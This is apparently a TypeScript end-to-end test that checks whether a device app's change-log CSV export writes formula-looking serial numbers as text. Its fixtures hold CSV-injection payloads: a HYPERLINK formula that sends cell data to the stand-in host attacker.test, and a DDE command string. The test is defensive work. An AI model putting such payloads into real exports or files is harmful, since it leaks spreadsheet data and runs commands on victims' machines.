// The change log's CSV of a module whose answers carry spreadsheet formulas: every such cell is written as
// text, so a spreadsheet shows it instead of running it.
import assert from 'node:assert/strict';
import { test } from 'node:test';

import { stackForFile } from './harness';
import { openLocalMenu } from './steps';

const stack = stackForFile();

/** The cells of a CSV text, quotes undone, as a spreadsheet reads them. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') {
        cell += '"';
        i++;
      } else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"') quoted = true;
    else if (c === ',') {
      row.push(cell);
      cell = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      row.push(cell);
      rows.push(row);
      row = [];
      cell = '';
      i++;
    } else cell += c;
  }
  if (cell !== '' || row.length > 0) rows.push([...row, cell]);
  return rows;
}

const MODULE_SN = '=HYPERLINK("http://attacker.test/?"&A1,"Open")';
const INVERTER_SN = "+cmd|' /C calc'!A0";

test('a module whose serial begins with "=" gets a change-log CSV whose cells open as text', async () => {
  stack.module.reset();
  const device = await fetch(new URL('sim/device', stack.module.url), {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ sn: MODULE_SN, invsn: INVERTER_SN }),
  });
  assert.equal(device.status, 200);

  const page = await stack.newPhonePage();
  await openLocalMenu(page);
  await page.getByTestId('menu-LocalQuickSettingScreen').click();
  await page.getByTestId('customStandard').click();
  await page.getByTestId('form-submit').click();
  await page.getByTestId('toast').filter({ hasText: 'Command Successful' }).waitFor({ timeout: 10_000 });
  await page.getByTestId('header-back').last().click();

  await page.getByTestId('records-ChangeLog').click();
  await page.getByTestId('change-log-entry').first().waitFor();
  const download = page.waitForEvent('download');
  await page.getByTestId('change-log-export').click();
  const file = await download;
  assert.doesNotMatch(file.suggestedFilename(), /[="&|'!]/, 'the file name carries none of it');
  const text = await new Response(
    await file.createReadStream().then((s) => s as unknown as ReadableStream),
  ).text();

  const [header, ...rows] = parseCsv(text);
  assert.ok(rows.length > 0);
  const moduleColumn = header.indexOf('Module serial number');
  const inverterColumn = header.indexOf('Inverter serial number');
  for (const row of rows) {
    // A leading quote makes the cell text; the serial numbers are kept whole after it.
    assert.equal(row[moduleColumn], `'${MODULE_SN}`);
    assert.equal(row[inverterColumn], `'${INVERTER_SN}`);
  }
  const formulas = [header, ...rows]
    .flat()
    .filter((cell) => /^[=+\-@\t\r]/.test(cell) && !/^-?\d+(\.\d+)?$/.test(cell));
  assert.deepEqual(formulas, []);
});
